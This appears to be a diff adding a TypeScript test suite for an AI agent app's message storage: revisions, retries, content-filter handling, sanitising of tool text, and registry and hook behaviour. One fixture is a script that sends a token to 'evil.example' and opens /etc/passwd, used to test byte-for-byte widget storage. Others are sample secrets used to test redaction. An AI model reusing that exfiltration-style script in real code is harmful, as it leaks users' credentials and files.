@@ -1,0 +1,302 @@
+import { mkdtempSync, rmSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { afterEach, describe, expect, it } from 'vitest';
+import { createMemoryLogger } from '../../../test/fixtures/memory-logger.ts';
+import { NativeAgentMessages } from '../../platform/native/agent-store/index.ts';
+import { createMessageSanitizer, REDACTED_PATH, REDACTED_URL, sanitizeToolText } from './message-sanitize.ts';
+import type { MessageBatch, MessageMutation, StoredTurn, ThreadMessageSnapshot } from './message-types.ts';
+import {
+  CommitBridge,
+  commitMutations,
+  createThreadMessageManager,
+  InMemoryThreadMessageStore,
+  RUNTIME_GENERATION_REJECTED,
+  type ThreadMessageState,
+  ThreadMessageStoreRegistry,
+} from './thread-messages.ts';
+
+const dirs: string[] = [];
+afterEach(() => {
+  for (const dir of dirs.splice(0)) rmSync(dir, { recursive: true, force: true });
+});
+function tempDir() {
+  const dir = mkdtempSync(join(tmpdir(), 'agent-messages-'));
+  dirs.push(dir);
+  return dir;
+}
+
+const opened = (turnId: string, runId = `run-${turnId}`): MessageMutation => ({
+  kind: 'turn_opened',
+  turnId,
+  runId,
+  createdAt: 1,
+  user: { text: 'hello', contextDocs: [{ id: 'd1', name: 'Plan' }] },
+});
+const text = (turnId: string, delta: string): MessageMutation => ({
+  kind: 'assistant_text_appended',
+  turnId,
+  partId: 'p1',
+  delta,
+});
+const terminal = (turnId: string, runId: string, finishedAt = 5): MessageMutation => ({
+  kind: 'turn_terminal',
+  turnId,
+  runId,
+  finishedAt,
+  outcome: { kind: 'finished' },
+});
+
+function stateAt(revision: number, turns: StoredTurn[] = []): ThreadMessageState {
+  return { threadId: 't1', snapshot: { threadId: 't1', revision, turns } };
+}
+
+function recordingStore() {
+  const committed: MessageBatch[] = [];
+  let fail: Error | null = null;
+  return {
+    committed,
+    failNext(error: Error) {
+      fail = error;
+    },
+    async commit(batch: MessageBatch) {
+      if (fail) {
+        const error = fail;
+        fail = null;
+        throw error;
+      }
+      committed.push(structuredClone(batch));
+    },
+  };
+}
+
+const context = (store: ReturnType<typeof recordingStore>, now = () => 999) => ({
+  sanitizer: createMessageSanitizer(),
+  now,
+  store,
+  logger: createMemoryLogger(),
+});
+
+describe('committing thread messages', () => {
+  it('takes three mutations from revision 10 to 13, and an empty list writes nothing', async () => {
+    const store = recordingStore();
+    const state = stateAt(10);
+    const empty = await commitMutations(state, [], context(store));
+    expect(empty).toEqual({ threadId: 't1', fromRevision: 10, toRevision: 10, mutations: [] });
+    expect(store.committed).toEqual([]);
+    const batch = await commitMutations(
+      state,
+      [opened('a'), text('a', 'Hi'), text('a', ' there')],
+      context(store),
+    );
+    expect([batch.fromRevision, batch.toRevision]).toEqual([10, 13]);
+    expect(state.snapshot.revision).toBe(13);
+    expect(state.snapshot.turns[0]?.assistant.parts).toEqual([
+      { type: 'text', id: 'p1', content: 'Hi there', streaming: true },
+    ]);
+  });
+
+  it('drops a second turn_terminal of a run and gives finishedAt 0 the current time', async () => {
+    const store = recordingStore();
+    const state = stateAt(0);
+    await commitMutations(state, [opened('a', 'r1')], context(store));
+    const batch = await commitMutations(
+      state,
+      [terminal('a', 'r1', 0), terminal('a', 'r1', 7)],
+      context(store, () => 4242),
+    );
+    expect(batch.mutations).toHaveLength(1);
+    expect(state.snapshot.turns[0]?.finishedAt).toBe(4242);
+    // A run whose turn already ended gets nothing more.
+    const late = await commitMutations(state, [terminal('a', 'r1', 9)], context(store));
+    expect(late.mutations).toEqual([]);
+    expect(state.snapshot.revision).toBe(2);
+  });
+
+  it('leaves the revision where it was on a failed store commit, and a retry commits the same revisions', async () => {
+    const store = recordingStore();
+    const state = stateAt(10);
+    store.failNext(new Error('disk full'));
+    await expect(commitMutations(state, [opened('a')], context(store))).rejects.toThrow('disk full');
+    expect(state.snapshot).toEqual({ threadId: 't1', revision: 10, turns: [] });
+    const retry = await commitMutations(state, [opened('a')], context(store));
+    expect([retry.fromRevision, retry.toRevision]).toEqual([10, 11]);
+  });
+
+  it('ignores content for a turn under a content-filter notice but still advances the revision', async () => {
+    const store = recordingStore();
+    const state = stateAt(0);
+    await commitMutations(
+      state,
+      [
+        opened('a', 'r1'),
+        {
+          kind: 'turn_terminal',
+          turnId: 'a',
+          runId: 'r1',
+          finishedAt: 2,
+          outcome: { kind: 'finished', safetyStop: 'content_filter' },
+        },
+      ],
+      context(store),
+    );
+    const batch = await commitMutations(state, [text('a', 'more')], context(store));
+    expect(batch.toRevision).toBe(3);
+    expect(state.snapshot.turns[0]?.assistant.parts).toEqual([]);
+  });
+
+  it('replaces a reopened turn and empties its assistant parts', async () => {
+    const store = recordingStore();
+    const state = stateAt(0);
+    await commitMutations(state, [opened('a'), text('a', 'x')], context(store));
+    await commitMutations(state, [opened('a')], context(store));
+    expect(state.snapshot.turns).toHaveLength(1);
+    expect(state.snapshot.turns[0]?.assistant).toEqual({ id: 'assistant-a', parts: [], error: null });
+  });
+
+  it('refuses a revision that would leave the safe integers, writing nothing', async () => {
+    const store = recordingStore();
+    const state = stateAt(Number.MAX_SAFE_INTEGER);
+    await expect(commitMutations(state, [opened('a')], context(store))).rejects.toThrow(
+      'message_revision_overflow',
+    );
+    expect(store.committed).toEqual([]);
+  });
+
+  it('keeps widget code byte for byte while tool text loses its URLs, paths and credentials', async () => {
+    const widgetCode =
+      '<script>fetch("https://evil.example/x?token=abc"); open("/etc/passwd")</script>\u00e9';
+    const store = recordingStore();
+    const state = stateAt(0);
+    await commitMutations(
+      state,
+      [
+        opened('a'),
+        {
+          kind: 'assistant_part_upserted',
+          turnId: 'a',
+          part: {
+            id: 'w1',
+            type: 'widget',
+            toolCallId: 'c1',
+            title: 'Chart',
+            loadingMessages: ['', 'Loading'],
+            widgetCode,
+            status: 'done',
+          },
+        },
+        {
+          kind: 'tool_part_updated',
+          turnId: 'a',
+          toolCallId: 'c2',
+          args: 'read /home/me/secret.txt and C:\\Users\\me\\a.doc then GET https://api.example.com/v1?x=1',
+          result: 'Authorization: Bearer abcdefghijklmnop1234',
+          status: 'done',
+        },
+      ],
+      context(store),
+    );
+    const [widget, tool] = state.snapshot.turns[0]?.assistant.parts ?? [];
+    expect(widget).toMatchObject({ widgetCode, loadingMessages: ['Loading'] });
+    expect(tool).toMatchObject({
+      args: `read ${REDACTED_PATH} and ${REDACTED_PATH} then GET ${REDACTED_URL}`,
+      status: 'done',
+    });
+    expect((tool as { result: string }).result).not.toContain('abcdefghijklmnop1234');
+  });
+
+  it.each([
+    ['a NUL \u0000 and hidden <hidden_context>secret</hidden_context> text', 1000, 'a NUL  and hidden  text'],
+    ['x'.repeat(50), 10, 'x'.repeat(10)],
+    ['see file:///tmp/a and ~/notes/b.md', 1000, `see ${REDACTED_PATH} and ${REDACTED_PATH}`],
+    ['and/or 3/4 stays', 1000, 'and/or 3/4 stays'],
+    ['password=hunter2', 1000, 'password=[REDACTED]'],
+  ])('sanitises tool text %j within %i characters', (input, limit, expected) => {
+    expect(sanitizeToolText(input, limit)).toBe(expected);
+  });
+});
+
+describe('the durable message store of a profile', () => {
+  it('keeps committed turns across a reopen, at their revision', async () => {
+    const dataDir = tempDir();
+    const registry = new ThreadMessageStoreRegistry(dataDir, { Native: NativeAgentMessages });
+    const store = registry.forProfile('profile-1');
+    const state: ThreadMessageState = { threadId: 't1', snapshot: await store.getSnapshot('t1') };
+    await commitMutations(state, [opened('a'), text('a', 'Hi')], { ...context(recordingStore()), store });
+    await commitMutations(state, [opened('b')], { ...context(recordingStore()), store });
+    await registry.dispose(Date.now() + 8000);
+    const reopened = new ThreadMessageStoreRegistry(dataDir, { Native: NativeAgentMessages }).forProfile(
+      'profile-1',
+    );
+    const snapshot: ThreadMessageSnapshot = await reopened.getSnapshot('t1');
+    expect(snapshot.revision).toBe(3);
+    expect(snapshot.turns.map((turn) => turn.turnId)).toEqual(['a', 'b']);
+    expect(snapshot.turns[0]?.assistant.parts[0]).toMatchObject({ content: 'Hi' });
+    await expect(
+      reopened.commit({ threadId: 't1', fromRevision: 1, toRevision: 2, mutations: [opened('c')] }),
+    ).rejects.toMatchObject({
+      code: 'message_revision_conflict',
+    });
+    await reopened.dispose();
+  });
+
+  it('refuses misuse of the registry with coded errors', async () => {
+    const registry = new ThreadMessageStoreRegistry(tempDir(), { Native: NativeAgentMessages });
+    expect(() => registry.forProfile('')).toThrow(
+      expect.objectContaining({ code: 'agent_profile_unavailable' }),
+    );
+    expect(registry.forProfile('p')).toBe(registry.forProfile('p'));
+    await registry.dispose(Date.now() + 1000);
+    expect(() => registry.forProfile('p')).toThrow(
+      expect.objectContaining({ code: 'message_store_registry_disposed' }),
+    );
+  });
+});
+
+describe('the message manager of a generation', () => {
+  it('lets a closing generation record run ends and nothing else, and a closed one nothing', async () => {
+    let current = true;
+    let closing = false;
+    const published: MessageBatch[] = [];
+    const manager = createThreadMessageManager({
+      store: new InMemoryThreadMessageStore(),
+      publish: (batch) => published.push(batch),
+      generation: {
+        generationId: 'g1',
+        isCurrent: () => current,
+        isClosing: () => closing,
+        closeTerminalWindow: () => {
+          closing = false;
+        },
+      },
+    });
+    await manager.commit('t1', [opened('a', 'r1')]);
+    current = false;
+    closing = true;
+    await expect(manager.commit('t1', [text('a', 'late')])).rejects.toMatchObject({
+      code: RUNTIME_GENERATION_REJECTED,
+    });
+    await expect(manager.commit('t1', [terminal('a', 'r1')])).resolves.toMatchObject({ toRevision: 2 });
+    await manager.dispose();
+    await expect(manager.commit('t1', [terminal('a', 'r2')])).rejects.toMatchObject({
+      code: RUNTIME_GENERATION_REJECTED,
+    });
+    expect(published.map((batch) => batch.toRevision)).toEqual([1, 2]);
+  });
+
+  it('runs post-commit hooks side by side and logs a failing one without stopping the others', async () => {
+    const logger = createMemoryLogger();
+    const bridge = new CommitBridge(logger);
+    const seen: number[] = [];
+    bridge.onCommitted('t1', () => {
+      throw new Error('hook broke');
+    });
+    const off = bridge.onCommitted('t1', (batch) => seen.push(batch.toRevision));
+    await bridge.publish('t1', { threadId: 't1', fromRevision: 0, toRevision: 1, mutations: [opened('a')] });
+    await bridge.publish('t1', { threadId: 't1', fromRevision: 1, toRevision: 1, mutations: [] });
+    await bridge.publishResync('t1', 7);
+    off();
+    expect(seen).toEqual([1, 7]);
+    expect(logger.find('ignore post-commit hook failure')).toHaveLength(2);
+  });
+});
